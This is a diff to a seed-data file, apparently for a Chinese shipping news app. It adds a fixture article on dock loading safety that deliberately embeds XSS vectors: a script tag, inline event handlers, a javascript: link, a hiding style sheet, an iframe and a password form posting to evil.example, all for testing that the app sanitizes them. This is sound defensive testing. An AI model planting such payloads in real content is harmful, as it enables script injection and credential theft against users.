@@ -172,6 +172,24 @@ const GATES: [string, string][] = [
   ['三峡升船机运行公告', '三峡升船机正常运行，今日计划运行{n}厢次，请符合条件的船舶按时申报。'],
 ];
 
+/**
+ * An article as a careless editor might paste it: beside the text it holds a script, event
+ * handlers, a "javascript:" link, a frame, a style sheet and a form, which the app must not run
+ * or show. Each of them would set `window.__hostile` if it ran. "{{origin}}" becomes the
+ * service's address.
+ */
+export const HOSTILE_ARTICLE_TITLE = '码头装卸作业安全须知';
+const HOSTILE_ARTICLE = `<h3>作业前检查</h3>
+<p onclick="window.__hostile='onclick'">作业前请检查缆绳、跳板和<strong>防滑设施</strong>，确认舱盖已<em>完全打开</em>。</p>
+<script>window.__hostile = 'script'; document.title = 'hacked';</script>
+<style>p { display: none !important; }</style>
+<img src="{{origin}}/images/cover-safe.png" alt="码头装卸作业现场" onerror="window.__hostile='onerror'" onload="window.__hostile='onload'">
+<ul><li>严禁超载、偏载</li><li>夜间作业须保证照明</li></ul>
+<p><a href="javascript:window.__hostile='link'">点击查看装卸作业规程全文</a></p>
+<iframe src="https://evil.example/frame" title="广告"></iframe>
+<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>
+<p>如遇大风、雷雨天气，应立即停止作业并做好船舶系固。</p>`;
+
 function html(paragraphs: string[]): string {
   return paragraphs.map((text) => `<p>${text}</p>`).join('\n');
 }
@@ -269,6 +287,9 @@ export function seedNews(now: number): NewsSeed {
       at,
     );
   }
+
+  // Last, so that the other articles keep their ids; the newest of the news all the same.
+  add(ArticleKind.news, HOSTILE_ARTICLE_TITLE, HOSTILE_ARTICLE, 'cover-safe', now - 1_800_000);
 
   const banners: BannerRecord[] = [
     ['长江货运，一键找船找货', 'banner-1'],
